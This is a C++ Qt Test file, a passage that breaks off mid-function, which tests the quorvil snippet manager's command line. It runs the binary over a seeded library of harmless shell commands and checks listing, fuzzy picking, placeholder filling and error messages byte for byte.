// The subcommands as a user runs them: the real binary in a process of its own, over a
// real library file in a temporary home folder. Outputs are compared byte for byte.
#include <QBuffer>
#include <QCryptographicHash>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLocale>
#include <QProcess>
#include <QTemporaryFile>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QtTest>
#include <cstdio>
#include <fcntl.h>
#include <poll.h>
#include <pty.h>
#include <sqlite3.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "cli/cli.h"
#include "cli/library_rows.h"
#include "cli/picker.h"
#include "cli/secrets.h"
#include "needed_programs.h"
#include "store/placeholder_store.h"
#include "store/backup.h"
#include "store/csv.h"
#include "store/database.h"
#include "store/library.h"
#include "store/placeholders.h"
#include "store/snippets.h"
#include "store_library.h"

namespace {

// What one run of a program left behind. The status starts at -1, a value no exit code has, so a
// run that timed out or whose fork failed cannot pass for one that ended with 0, 1 or 2.
struct Run {
  // The terminal helpers and quorvil() also keep -1 for a process ended by a signal; shell()
  // passes on the exit code as QProcess gives it.
  int status = -1;
  QByteArray out, err;
};


// A file that cannot be opened gives the same empty array as an empty file. Comparing bytes before
// and after therefore says nothing about whether a file exists; cases that care ask
// QFileInfo::exists as well.
QByteArray FileBytes(const QString& path) {
  QFile file(path);
  return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// What `run` writes on standard error, caught through a file.
template <typename F>
QByteArray StandardError(F&& run) {
  // The redirect is made on the descriptor itself, not on the stdio stream, so text written
  // through stdio, Qt or a plain write to descriptor 2 is caught alike.
  QTemporaryFile caught;
  if (!caught.open()) return "cannot catch standard error";
  // Text still waiting in the stdio buffer belongs to the time before `run`; without this flush it
  // would come out later, into the caught file.
  std::fflush(stderr);
  const int saved = dup(STDERR_FILENO);
  dup2(caught.handle(), STDERR_FILENO);
  run();
  // The second flush pushes what `run` left in the buffer into the file while descriptor 2 still
  // points there. After the next line it would go to the real standard error and be missing from
  // the result.
  std::fflush(stderr);
  dup2(saved, STDERR_FILENO);
  close(saved);
  // The copied descriptor shares its file offset with `caught`, so after the writes the offset
  // stands at the end of the text. Going back to 0 makes readAll return it from the beginning.
  caught.seek(0);
  return caught.readAll();
}


// Tokens of each kind, made here rather than written out whole, as no real one should be.
QString Alnum(int length) {
  // The text depends on the length alone, so a token is the same in each run and a shorter text is
  // the beginning of a longer one. The index steps by 7 from 3 through 62 characters: 3, 10, 17,
  // 24 give "3AHO". As 7 and 62 share no factor, all 62 characters come up before the first one
  // repeats.
  const QString letters = QStringLiteral("0123456789ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz");
  QString text;
  for (int i = 0; i < length; ++i) text += letters[(i * 7 + 3) % letters.size()];
  return text;
}
// The two adjacent literals are joined by the compiler before the + applies, so the whole prefix
// is in the value but not in the source text. Prefix and body make 4 + 36 = 40 characters.
const QString kGitHubToken = "gh" "p_" + Alnum(36);
// Also 40 characters long, but with another prefix and another last character. The case with two
// tokens needs it to differ from kGitHubToken, as equal secrets share one placeholder.
const QString kOtherGitHubToken = "gh" "s_" + Alnum(35) + "Q";
// Alnum(16) holds small letters from its sixth character on, so the body is put in capitals: the
// key is to consist of capitals and digits only, 4 + 16 = 20 characters.
const QString kAwsKey = "AK" "IA" + Alnum(16).toUpper().replace(QRegularExpression("[^A-Z0-9]"), "X");
const QString kGitLabToken = "gl" "pat-" + Alnum(20);
const QString kSlackToken = "xo" "xb-" + Alnum(12) + "-" + Alnum(24);
const QString kStripeKey = "sk" "_live_" + Alnum(24);
const QString kNpmToken = "np" "m_" + Alnum(36);

// A real line break, not a backslash and an n. `list` writes it as the two characters \n to keep
// one snippet on one line, while `list -0` and the picker's output keep the break itself.
const char kMultiLine[] = "printf a\nprintf b";
// Holds both kinds of quote, a variable, one backslash and a character outside the basic plane,
// which takes four bytes in UTF-8 and two code units in a QString. The backslash is doubled once
// for C++ here and twice more in the expected JSON, where it is escaped again.
const char kQuoted[] = "echo \"$HOME\" 'x' \\ 😀";

}  // namespace

// Only the private slots are tests; the methods before them are helpers. A slot whose name ends in
// _data gives the rows for the slot without that ending. QVERIFY and QCOMPARE return just from the
// function they stand in, so a check that fails inside a helper or a lambda marks the test as
// failed but does not stop the slot that called it.
class CliTest : public QObject {
  Q_OBJECT

  QTemporaryDir home_;
  // Where the program looks when XDG_DATA_HOME is unset, which is why the helpers that start it
  // take that variable away. The library lies directly in this folder, so setting XDG_DATA_HOME to
  // this path names the same file, as lockedLibraryIsWaitedForOnce does.
  QString dataFolder() const { return home_.path() + "/.local/share"; }
  QString libraryPath() const { return dataFolder() + "/.quorvil.db"; }

  // `environment`: more variables as NAME=value; NAME= removes one.
  Run quorvil(const QStringList& arguments, const QString& locale = "C.UTF-8",
              const QString& xdgDataHome = QString(), const QStringList& environment = {}) {
    // Starts from the environment of the test run, so PATH and library paths carry over, and then
    // replaces what would make the result depend on the machine: the home folder, the locale, the
    // lock wait and the desktop.
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("HOME", home_.path());
    env.remove("XDG_DATA_HOME");
    // A null string means the variable stays unset. The test is for null and not for empty, so
    // that a caller can still tell "not given" from a given value.
    if (!xdgDataHome.isNull()) env.insert("XDG_DATA_HOME", xdgDataHome);
    env.insert("LC_ALL", locale);
    env.insert("LANG", locale);
    // Shortens the wait for a locked library to a fifth of a second. The message expected in
    // unusableLibrary, "waited 0.2 s", is this number, so the two change together.
    env.insert("QUORVIL_BUSY_TIMEOUT_MS", "200");
    // With both display variables gone no window can open in the session of whoever runs the
    // tests, and the cases about a start without a desktop hold on a desktop machine too.
    env.remove("DISPLAY");
    env.remove("WAYLAND_DISPLAY");
    // Applied last, so a caller can override what was set above: "HOME=..." moves the run to a
    // second home, and "LC_ALL=" takes the locale away again.
    for (const QString& variable : environment) {
      // Section 1 onwards is everything after the first equals sign, so a value may hold more of
      // them: "ASAN_OPTIONS=verify_asan_link_order=0" sets ASAN_OPTIONS to
      // "verify_asan_link_order=0".
      const QString value = variable.section('=', 1);
      if (value.isEmpty()) env.remove(variable.section('=', 0, 0));
      else env.insert(variable.section('=', 0, 0), value);
    }
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(QUORVIL_BINARY), arguments);
    // Ends the program's standard input at once. A program that reads it gets the end of the file
    // instead of waiting until the time limit.
    process.closeWriteChannel();
    // Waiting also collects the output, so a long listing does not fill the pipe and stall the
    // program. On a time-out, or if the program never started, the default Run with status -1 goes
    // back, which no case expects.
    if (!process.waitForFinished(30000)) return {};
    Run run;
    // An exit code means something only after a normal exit; a crash is turned into -1 here so
    // that it cannot be taken for a refusal.
    run.status = process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    run.out = process.readAllStandardOutput();
    run.err = process.readAllStandardError();
    return run;
  }
  // Through a shell, for arguments QProcess cannot pass (invalid UTF-8) and for pipes;
  // the script finds the program as $Q.
  Run shell(const QString& script) {
    // The status that comes back is the script's, which is that of its last command. Scripts that
    // need the program's own status therefore print it, as in echo "status=$?". Unlike quorvil(),
    // this leaves the lock wait and the display variables as the test run has them.
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("HOME", home_.path());
    env.remove("XDG_DATA_HOME");
    env.insert("LC_ALL", "C.UTF-8");
    env.insert("Q", QStringLiteral(QUORVIL_BINARY));
    process.setProcessEnvironment(env);
    process.start("/bin/sh", {"-c", script});
    process.closeWriteChannel();
    if (!process.waitForFinished(30000)) return {};
    // Values in braces are evaluated from left to right, so this fills status, out and err in the
    // order Run declares them.
    return {process.exitCode(), process.readAllStandardOutput(), process.readAllStandardError()};
  }

  // `quorvil pick` on a terminal of its own (80x24): `keys` are typed once its first screen
  // is drawn; what it drew is kept in `screen`, its stdout and stderr in the result.
  Run pickInTerminal(const QStringList& arguments, const QByteArray& keys, QByteArray* screen) {
    // The paths are turned into bytes before the fork, so the child has nothing left to convert
    // and goes straight on to setting variables, redirecting and running the program.
    const QByteArray out = (home_.path() + "/pick.out").toLocal8Bit();
    const QByteArray err = (home_.path() + "/pick.err").toLocal8Bit();
    const QByteArray homePath = home_.path().toLocal8Bit();
    std::vector<QByteArray> words = {"quorvil"};
    for (const QString& argument : arguments) words.push_back(argument.toUtf8());
    // These pointers lead into the buffers of `words`, so `words` must be complete before they are
    // taken and must not change until execv has run. The null pointer at the end is how execv
    // finds the end of the list.
    std::vector<char*> argv;
    for (QByteArray& word : words) argv.push_back(word.data());
    argv.push_back(nullptr);
    int terminal = -1;
    // Rows come first, then columns. The size is fixed so that what the picker draws does not
    // depend on the terminal the tests run in.
    struct winsize size = {24, 80, 0, 0};
    // The child becomes the leader of a new session with this terminal as its controlling one, on
    // descriptors 0, 1 and 2. The parent keeps the other end, where it reads what is drawn and
    // writes what is typed.
    const pid_t child = forkpty(&terminal, nullptr, nullptr, &size);
    if (child < 0) return {};
    if (child == 0) {
      setenv("HOME", homePath.constData(), 1);
      unsetenv("XDG_DATA_HOME");
      setenv("TERM", "xterm-256color", 1);
      setenv("LC_ALL", "C.UTF-8", 1);
      // Standard output and error go to files, while standard input stays on the terminal. What
      // the picker draws on the terminal thus ends up in `screen`, and what it prints as its
      // answer can be compared alone.
      dup2(open(out.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDOUT_FILENO);
      dup2(open(err.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDERR_FILENO);
      execv(QUORVIL_BINARY, argv.data());
      // Reached only when execv failed. Without it the child would carry on as a second copy of
      // the test program; _exit also leaves out the exit handlers and stdio buffers inherited from
      // the parent.
      _exit(127);
    }
    bool typed = false;
    char buffer[65536];
    for (;;) {
      pollfd wait = {terminal, POLLIN, 0};
      // Half a minute without any output counts as the end, so a picker that draws nothing does
      // not hold this loop for good.
      if (poll(&wait, 1, 30000) <= 0) break;
      const ssize_t got = read(terminal, buffer, sizeof buffer);
      // When the program ends and the last descriptor on its side of the terminal closes, Linux
      // makes this read fail rather than return 0. Both are the normal way out of the loop.
      if (got <= 0) break;
      screen->append(buffer, got);
      // The search runs over everything read so far because the text may arrive split over two
      // reads. `typed` keeps later redraws, which hold the same words, from sending the keys a
      // second time.
      if (!typed && screen->contains("Enter: choose")) {
        // The whole library is read behind the first screen; its redraw comes before keys.
        QTest::qWait(300);
        typed = write(terminal, keys.constData(), size_t(keys.size())) == keys.size();
      }
    }
    int status = 0;
    // The child is waited for before the terminal is closed. Closing this end first would hang up
    // the terminal and could end the program with a signal instead of its own status.
    waitpid(child, &status, 0);
    close(terminal);
    Run run;
    run.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
    // Read only after waitpid, when the program has written all it is going to write. The child
    // truncates both files at its start, so nothing from an earlier run is left in them.
    run.out = FileBytes(QString::fromLocal8Bit(out));
    run.err = FileBytes(QString::fromLocal8Bit(err));
    return run;
  }

  // The library the cases read: one pinned, the others by date; a multi-line command,
  // quotes and an emoji, a word only in the notes.
  void seed() {
    // The table begins empty, so the five snippets get the ids 1 to 5 in the order they are added.
    // The edit, delete, fill and JSON cases name snippets by these numbers, so a new snippet goes
    // at the end and a changed order breaks them.
    SnippetDatabase db;
    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
    // Written straight into the table to give fixed dates, which `add` would set to the present.
    // The parameters take the pin before the date, while the statement binds the date as ?5 and
    // the pin as ?6.
    const auto add = [&](const QString& command, const QString& description,
                         const QString& category, const QString& notes, int pinned,
                         const QString& date) {
      QVERIFY(Execute(db,
                      "INSERT INTO commands (command, description, category, notes, "
                      "modification_date, favorite) VALUES (?1, ?2, ?3, ?4, ?5, ?6)",
                      {command, description, category, notes, date, pinned}));
    };
    // The dates do not follow the ids. Pinned first and then newest first gives 2, 4, 3, 1, 5, an
    // order that neither the order of insertion nor its reverse would produce by accident.
    add("ls -la", "list all", "Administration", "", 0, "2024-01-01 10:00:00");
    add("git log --oneline", "History", "Development", "short", 1, "2023-05-05 10:00:00");
    add(kMultiLine, "two lines", "Other", "Ünïcode", 0, "2024-02-02 10:00:00");
    add(QString::fromUtf8(kQuoted), "quote", "Networking", "needle in notes", 0,
        "2024-03-03 10:00:00");
    add("docker ps", "Containers", "Development", "", 0, "2022-01-01 10:00:00");
    Close(db);
  }
  // Takes away the library with any journal beside it, and the settings folder. Other files in the
  // home folder stay between cases, so a test that writes one, such as export.csv or copy.db,
  // removes it first.
  void reset() {
    QDir(dataFolder()).removeRecursively();
    QDir(home_.path() + "/.config").removeRecursively();
    // A backup under the default name is refused when that day's file exists, so one left by an
    // earlier case would make the next one fail.
    for (const QString& name : QDir(home_.path()).entryList({"Quorvil_Backup_*"}, QDir::Files))
      QFile::remove(home_.path() + '/' + name);
  }


  // `quorvil add --from-shell -- COMMAND` on a terminal of its own, as the shell's key runs
  // it: each reply is typed once the screen shows its prompt (after the reply before). The
  // screen is kept in `screen`, stdout and stderr in the result.
  Run addFromShellInTerminal(const QString& command, const QByteArrayList& dialogue,
                             QByteArray* screen) {
    // Works as pickInTerminal does, with a conversation in place of one burst of keys. `dialogue`
    // alternates what to wait for and what to type, so its length is even.
    const QByteArray out = (home_.path() + "/add.out").toLocal8Bit();
    const QByteArray err = (home_.path() + "/add.err").toLocal8Bit();
    const QByteArray homePath = home_.path().toLocal8Bit();
    QByteArray text = command.toUtf8();
    // execv takes pointers to writable characters, which string literals are not, hence the small
    // arrays. The "--" makes a command that begins with a dash count as the command and not as an
    // option.
    char name[] = "quorvil", add[] = "add", option[] = "--from-shell", end[] = "--";
    char* argv[] = {name, add, option, end, text.data(), nullptr};
    int terminal = -1;
    struct winsize size = {24, 80, 0, 0};
    const pid_t child = forkpty(&terminal, nullptr, nullptr, &size);
    if (child < 0) return {};
    if (child == 0) {
      setenv("HOME", homePath.constData(), 1);
      unsetenv("XDG_DATA_HOME");
      // With no desktop to reach, the terminal is the only place left for the questions.
      unsetenv("DISPLAY");
      unsetenv("WAYLAND_DISPLAY");
      setenv("LC_ALL", "C.UTF-8", 1);
      dup2(open(out.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDOUT_FILENO);
      dup2(open(err.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDERR_FILENO);
      execv(QUORVIL_BINARY, argv);
      _exit(127);
    }
    // `next` is the index of the text waited for, and `seen` is how much of the screen had been
    // read when the last reply was typed.
    qsizetype next = 0, seen = 0;
    char buffer[65536];
    for (;;) {
      pollfd wait = {terminal, POLLIN, 0};
      if (poll(&wait, 1, 30000) <= 0) break;
      const ssize_t got = read(terminal, buffer, sizeof buffer);
      if (got <= 0) break;
      screen->append(buffer, got);
      // Looking only behind `seen` keeps a prompt that was already answered from matching again.
      // When a description is refused the same prompt is printed twice; the first copy lies before
      // `seen`, so the next reply waits for the second. The search covers all text since then, so
      // a prompt split over two reads is still found.
      if (next + 1 < dialogue.size() && screen->indexOf(dialogue[next], seen) >= 0) {
        const QByteArray& reply = dialogue[next + 1];
        if (write(terminal, reply.constData(), size_t(reply.size())) != reply.size()) break;
        // The echo of the reply and whatever the program says about it come after this point, so
        // an error message can itself be the next text to wait for.
        seen = screen->size();
        next += 2;
      }
    }
    int status = 0;
    waitpid(child, &status, 0);
    close(terminal);
    Run run;
    run.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
    run.out = FileBytes(QString::fromLocal8Bit(out));
    run.err = FileBytes(QString::fromLocal8Bit(err));
    return run;
  }

  // Opens the library anew for each question, after the program has ended, and so sees what was
  // really written to the file. A library that cannot be opened and a command that is not there
  // both give nullopt.
  std::optional<Snippet> stored(const QString& command) {
    SnippetDatabase db;
    if (!Open(db, libraryPath())) return std::nullopt;
    std::optional<Snippet> found = FindSnippet(db, command);
    Close(db);
    return found;
  }
 private slots:
  // Qt Test calls this before each test function and before each row of its data, so every case
  // meets the same five snippets and nothing of the case before. If the seeding fails here, the
  // test function is not run.
  void init() {
    reset();
    seed();
  }

  // The expected bytes follow from seed(): the pinned snippet 2, then 4, 3, 1 and 5 from the
  // newest date to the oldest.
  void list_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("expected");
    const QByteArray quoted = QByteArray(kQuoted) + '\n';
    QTest::newRow("everything, pinned first, newest first")
        << QStringList{"list"}
        << "git log --oneline\n" + quoted + "printf a\\nprintf b\nls -la\ndocker ps\n";
    QTest::newRow("command, any case") << QStringList{"list", "DOCK"} << QByteArray("docker ps\n");
    QTest::newRow("description") << QStringList{"list", "history"} << QByteArray("git log --oneline\n");
    QTest::newRow("notes") << QStringList{"list", "needle"} << quoted;
    QTest::newRow("non-ASCII notes") << QStringList{"list", "ÜNÏ"} << QByteArray("printf a\\nprintf b\n");
    QTest::newRow("spaces around the text") << QStringList{"list", "  history  "}
                                            << QByteArray("git log --oneline\n");
    // No seeded snippet holds a percent sign, so nothing is listed. Taken as a pattern it would
    // match all five.
    QTest::newRow("LIKE wildcards are plain text") << QStringList{"list", "%"} << QByteArray();
    QTest::newRow("category, any case") << QStringList{"list", "--category", "development"}
                                        << QByteArray("git log --oneline\ndocker ps\n");
    QTest::newRow("category and text") << QStringList{"list", "ps", "--category=Development"}
                                       << QByteArray("docker ps\n");
    // Best matches first: pinned, then the command that starts with "l", then those that
    // hold it in their description or notes, newest first.
    QTest::newRow("category all") << QStringList{"list", "l", "--category", "all"}
                                  << "git log --oneline\nls -la\n" + quoted + "printf a\\nprintf b\n";
    // In the window's order only pin and date count, so "ls -la", the oldest of the unpinned
    // matches, goes last although its command begins with the text. "docker ps" is in neither
    // list: the only "l" it has is in its category, Development, and the text is not looked for
    // there.
    QTest::newRow("exact: the window's order")
        << QStringList{"list", "l", "--category", "all", "--exact"}
        << "git log --oneline\n" + quoted + "printf a\\nprintf b\nls -la\n";
    QTest::newRow("nothing matches") << QStringList{"list", "zzz"} << QByteArray();
    // The length is given because a plain literal would end at its first NUL. It is 8 + 1 + 8
    // characters for the two lines and their break, plus 1 for the closing NUL: 18.
    QTest::newRow("NUL-terminated, raw")
        << QStringList{"list", "-0", "printf"} << QByteArray("printf a\nprintf b\0", 18);
    // After "--" the word is text to look for; before it, "--oneline" would be refused as an
    // unknown option.
    QTest::newRow("text after --") << QStringList{"list", "--", "--oneline"}
                                   << QByteArray("git log --oneline\n");
    // The four backslashes at the end of the command are two in the output, which is JSON for the
    // single one stored. The id is 4 as this snippet is the fourth seeded, and last_used is null,
    // not an empty text, for a snippet never chosen.
    QTest::newRow("json, every field")
        << QStringList{"list", "--json", "quote"}
        << QByteArray("{\"id\":4,\"command\":\"echo \\\"$HOME\\\" 'x' \\\\ 😀\",\"description\":"
                      "\"quote\",\"category\":\"Networking\",\"modification_date\":"
                      "\"2024-03-03 10:00:00\",\"notes\":\"needle in notes\",\"pinned\":false,\"use_count\":0,\"last_used\":null}\n");
    // The break inside the command is written as \n, so one object stays on one line. The sync
    // test relies on this when it splits the listing at line breaks and parses each piece.
    QTest::newRow("json, line breaks escaped")
        << QStringList{"list", "--json", "two lines"}
        << QByteArray("{\"id\":3,\"command\":\"printf a\\nprintf b\",\"description\":\"two "
                      "lines\",\"category\":\"Other\",\"modification_date\":\"2024-02-02 "
                      "10:00:00\",\"notes\":\"Ünïcode\",\"pinned\":false,\"use_count\":0,\"last_used\":null}\n");
    QTest::newRow("json, pinned")
        << QStringList{"list", "--json", "oneline"}
        << QByteArray("{\"id\":2,\"command\":\"git log --oneline\",\"description\":\"History\","
                      "\"category\":\"Development\",\"modification_date\":\"2023-05-05 "
                      "10:00:00\",\"notes\":\"short\",\"pinned\":true,\"use_count\":0,\"last_used\":null}\n");
  }
  void list() {
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, expected);
    const Run run = quorvil(arguments);
    // Standard error is compared first, so that a failing run shows the program's own message and
    // not merely a different number.
    QCOMPARE(run.err, QByteArray());
    QCOMPARE(run.status, 0);
    QCOMPARE(run.out, expected);
  }

  // A choice in the picker is a use: it counts, shows in --json, and puts the snippet first
  // where nothing is typed (after the pinned one). Cancelling counts nothing.
  void pickCountsAUse() {
    QByteArray screen;
    // Escape alone cancels. The picker then ends with 1 and the count must still be 0, which the
    // listing after it shows.
    Run run = pickInTerminal({"pick", "docker"}, "\x1b", &screen);
    QCOMPARE(run.status, 1);
    QCOMPARE(quorvil({"list", "--json", "docker"}).out.contains("\"use_count\":0,\"last_used\":null"),
             true);
    // pickInTerminal adds to `screen` and types as soon as the footer is found in it. With the
    // first run's footer still there, the key would be sent on the second run's first bytes,
    // before its screen is drawn.
    screen.clear();
    run = pickInTerminal({"pick", "docker"}, "\r", &screen);
    QCOMPARE(run.status, 0);
    QCOMPARE(run.out, QByteArray("docker ps\n"));
    const QByteArray json = quorvil({"list", "--json", "docker"}).out;
    // The time of use is the present, so only the beginning of the year, "20", can be compared.
    QVERIFY2(json.contains("\"use_count\":1,\"last_used\":\"20"), json.constData());
    // "docker ps" has the oldest date and was last in the listing; one use moves it ahead of the
    // three other unpinned snippets but not ahead of the pinned one.
    QCOMPARE(quorvil({"list"}).out,
             "git log --oneline\ndocker ps\n" + QByteArray(kQuoted) + "\nprintf a\\nprintf b\nls -la\n");
    // The window's order with --exact: usage plays no part.
    QCOMPARE(quorvil({"list", "--exact"}).out,
             "git log --oneline\n" + QByteArray(kQuoted) + "\nprintf a\\nprintf b\nls -la\ndocker ps\n");
  }

  // The picker puts its scattered rows in order only as far as its rows ahead reach, and
  // further as the user scrolls: each row it has in order is where the whole order puts it,
  // and no match is missing meanwhile.
  void pickerOrdersScatteredRowsAsFarAsScrolled() {
    // Runs the picker's own functions in this process, without a terminal, since the point is how
    // far its list is sorted inside, which no screen shows.
    LibraryRows library;
    for (int i = 0; i < 700; ++i) {
      ResultEntry entry;
      // Every thirtieth command holds "gl" as it stands, 24 of the 700. The others get i % 37
      // letters x between g and l, so they match only as scattered letters, with gaps from 1 to
      // 36. Where i % 37 is 0 the gap vanishes, which makes 18 more direct matches and leaves 658
      // scattered ones.
      const QString command = i % 30 == 0 ? QStringLiteral("gl #%1").arg(i)
                                          : QStringLiteral("g%1l #%2").arg(QString(i % 37, u'x')).arg(i);
      SetEntryTexts(entry, command, QString(), QStringLiteral("Other"), QString());
      entry.usage = i % 7 == 0 ? 1 : 0;  // ties broken by usage, then newest
      library.entries.Append(std::move(entry));
    }
    PickerState state;
    state.library = &library;
    state.query = QStringLiteral("gl");
    state.fuzzy = true;
    // Refilter comes first and finds the direct matches; AddFuzzyMatches then adds the scattered
    // ones behind them. `state.ordered` tells how many rows from the top are in their final place.
    Refilter(state);
    AddFuzzyMatches(state);
    const MatchFilter filter = WindowFilter(state.query, QString());
    // The order to compare with is built in one go: the direct matches sorted, then all scattered
    // ones sorted, appended behind them. FuzzyMatches is handed the direct ones, so that it can
    // leave out what is listed already.
    std::vector<std::int32_t> whole =
        OrderedMatches(library.entries, filter, MatchOrder{true, true});
    FuzzyMemory memory;
    const std::vector<std::int32_t> scattered = FuzzyMatches(library.entries, filter, whole, memory);
    whole.insert(whole.end(), scattered.begin(), scattered.end());
    // Equal sizes show that no match is missing while the tail is still unsorted.
    QCOMPARE(state.matches.size(), whole.size());
    QVERIFY(state.ordered < whole.size());  // the test needs rows left out of order
    // Cuts at the size of the list, so two lists of different lengths compare as different rather
    // than being read past their end.
    const auto firstRows = [](const std::vector<std::int32_t>& v, std::size_t k) {
      return std::vector<std::int32_t>(v.begin(), v.begin() + std::ptrdiff_t(std::min(k, v.size())));
    };
    QCOMPARE(firstRows(state.matches, state.ordered), firstRows(whole, state.ordered));
    // The argument is a row's index, so the last index asks for the whole list in order. From then
    // on nothing may differ from the list sorted in one go.
    OrderUpTo(state, whole.size() - 1);
    QCOMPARE(state.matches, whole);
  }

  // Scattered matches: only with --fuzzy, or Ctrl-F in the picker, and below the others.
  void fuzzyFindsScatteredMatches() {
    // The letters g, t, l, g stand in this order in "git log" but nowhere side by side, so the
    // plain search finds nothing and --fuzzy finds one snippet.
    QCOMPARE(quorvil({"list", "gtlg"}).out, QByteArray());
    QCOMPARE(quorvil({"list", "--fuzzy", "gtlg"}).out, QByteArray("git log --oneline\n"));
    // Scattered matches have no place in the window's order, so the two options together are a
    // usage error and end with 2.
    QCOMPARE(quorvil({"list", "--fuzzy", "--exact", "gtlg"}).status, 2);
    QByteArray screen;
    // The first byte is Ctrl-F, which turns scattered matching on, and the second is Return.
    // Without the first there would be no row to choose: "dkrps" is not in "docker ps" as it
    // stands.
    const Run run = pickInTerminal({"pick", "dkrps"}, "\x06\r", &screen);
    QCOMPARE(run.status, 0);
    QCOMPARE(run.out, QByteArray("docker ps\n"));
  }

  // Placeholders filled from --var, else the defaults; with no terminal to ask, a
  // placeholder without either is an error naming it. Snippet 6 is added here.
  void fill_data() {
    // A status of 1 means a request that is well formed but cannot be met, such as a missing value
    // or an unknown ID; 2 means the arguments themselves are wrong.
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("out");
    QTest::addColumn<QByteArray>("error");
    // <host> comes from --var and <port=22> falls back to the default written in the placeholder,
    // which gives "ssh db1 -p 22".
    QTest::newRow("a value and a default")
        << QStringList{"fill", "ssh <host> -p <port=22>", "--var", "host=db1"} << 0
        << QByteArray("ssh db1 -p 22\n") << QByteArray();
    // The value "a b" holds a space and is put in quotes so that the shell still sees one word;
    // "2" needs none and gets none. Both spellings of the option, --var=NAME=VALUE and --var
    // NAME=VALUE, are covered.
    QTest::newRow("a value that needs quoting")
        << QStringList{"fill", "ssh <host> -p <port=22>", "--var=host=a b", "--var", "port=2"}
        << 0 << QByteArray("ssh 'a b' -p 2\n") << QByteArray();
    QTest::newRow("pet's choices: the first")
        << QStringList{"fill", "kubectl get <kind=|_pods_||_svc_|>"} << 0
        << QByteArray("kubectl get pods\n") << QByteArray();
    QTest::newRow("a snippet by its ID") << QStringList{"fill", "6", "--var", "host=h"} << 0
                                         << QByteArray("ssh root@h\n") << QByteArray();
    // Snippet 7's settings: <dir> is put in as typed, <env> defaults to "prod".
    QTest::newRow("settings: literal and a default")
        << QStringList{"fill", "7", "--var", "dir=~/a b/*"} << 0
        << QByteArray("cd ~/a b/* && make ENV=prod\n") << QByteArray();
    // The command is typed out, yet it is the text of snippet 7, whose settings apply: "$x" goes
    // in without quotes because <dir> is literal, and "a b" is quoted because <env> is not.
    QTest::newRow("settings of a command typed out")
        << QStringList{"fill", "cd <dir> && make ENV=<env>", "--var", "dir=$x", "--var", "env=a b"}
        << 0 << QByteArray("cd $x && make ENV='a b'\n") << QByteArray();
    QTest::newRow("no value") << QStringList{"fill", "ssh <host>"} << 1 << QByteArray()
                              << QByteArray("quorvil fill: no value for <host>: give it with "
                                            "--var host=VALUE\n");
    // A misspelled name is refused rather than ignored; otherwise the value given would be lost
    // without a word.
    QTest::newRow("a name not in the command")
        << QStringList{"fill", "ssh <host>", "--var", "hots=x"} << 2 << QByteArray()
        << QByteArray("quorvil fill: the command has no placeholder <hots>\n");
    QTest::newRow("no such ID") << QStringList{"fill", "99"} << 1 << QByteArray()
                                << QByteArray("quorvil fill: no snippet has the ID 99 (see "
                                              "'quorvil list --json')\n");
    QTest::newRow("a malformed --var") << QStringList{"fill", "x", "--var", "=x"} << 2
                                       << QByteArray()
                                       << QByteArray("quorvil fill: --var needs NAME=VALUE, not "
                                                     "'=x'\n");
    QTest::newRow("nothing to fill") << QStringList{"fill"} << 2 << QByteArray()
                                     << QByteArray("quorvil fill: give a snippet's ID or a "
                                                   "command\n");
  }
  void fill() {
    QFETCH(QStringList, arguments);
    QFETCH(int, status);
    QFETCH(QByteArray, out);
    QFETCH(QByteArray, error);
    // The two snippets get their ids in the statement, since the rows name them as 6 and 7. The
    // settings are stored per snippet, so snippet 7 must exist before them.
    SnippetDatabase db;
    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
    QVERIFY(Execute(db, "INSERT INTO commands (id, command, description, category) VALUES "
                        "(6, 'ssh <user=root>@<host>', 'in', 'Networking'), "
                        "(7, 'cd <dir> && make ENV=<env>', 'in', 'Other')"));
    // <dir> keeps its value as typed, and <env> gets a default that its text "<env>" does not
    // show. Only the settings can produce the "prod" in the expected output.
    PlaceholderSettings dir, env;
    dir.quoting = ValueQuoting::Literal;
    env.defaultValue = QStringLiteral("prod");
    QVERIFY(SavePlaceholderSettings(db, 7, {{"dir", dir}, {"env", env}}));
    Close(db);
    const Run run = quorvil(arguments);
    QCOMPARE(run.err, error);
    QCOMPARE(run.status, status);
    QCOMPARE(run.out, out);
  }

  // Refusals: one line naming the cause, a non-zero status, nothing printed, nothing written.
  void refusals_data() {
    // The rows follow one rule: 2 for a request the program can reject from its words, 1 for one
    // that fails on what is in the library or on the disk, such as a duplicate or a folder that
    // does not exist.
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("error");
    QTest::newRow("unknown subcommand") << QStringList{"frobnicate"} << 2
                                        << QByteArray("quorvil: unknown subcommand 'frobnicate'");
    QTest::newRow("unknown option") << QStringList{"list", "--colour"} << 2
                                    << QByteArray("quorvil list: unknown option '--colour'");
    QTest::newRow("another subcommand's option") << QStringList{"list", "--pin"} << 2
                                                 << QByteArray("unknown option '--pin'");
    QTest::newRow("missing value") << QStringList{"list", "--category"} << 2
                                   << QByteArray("--category needs a value");
    QTest::newRow("list, unknown category")
        << QStringList{"list", "--category", "Bogus"} << 2
        << QByteArray("quorvil list: unknown category 'Bogus' (one of: All, Administration, "
                      "Development, Networking, Hacking, Analytics, Other)");
    QTest::newRow("flag given a value") << QStringList{"list", "--json=yes"} << 2
                                        << QByteArray("--json takes no value");
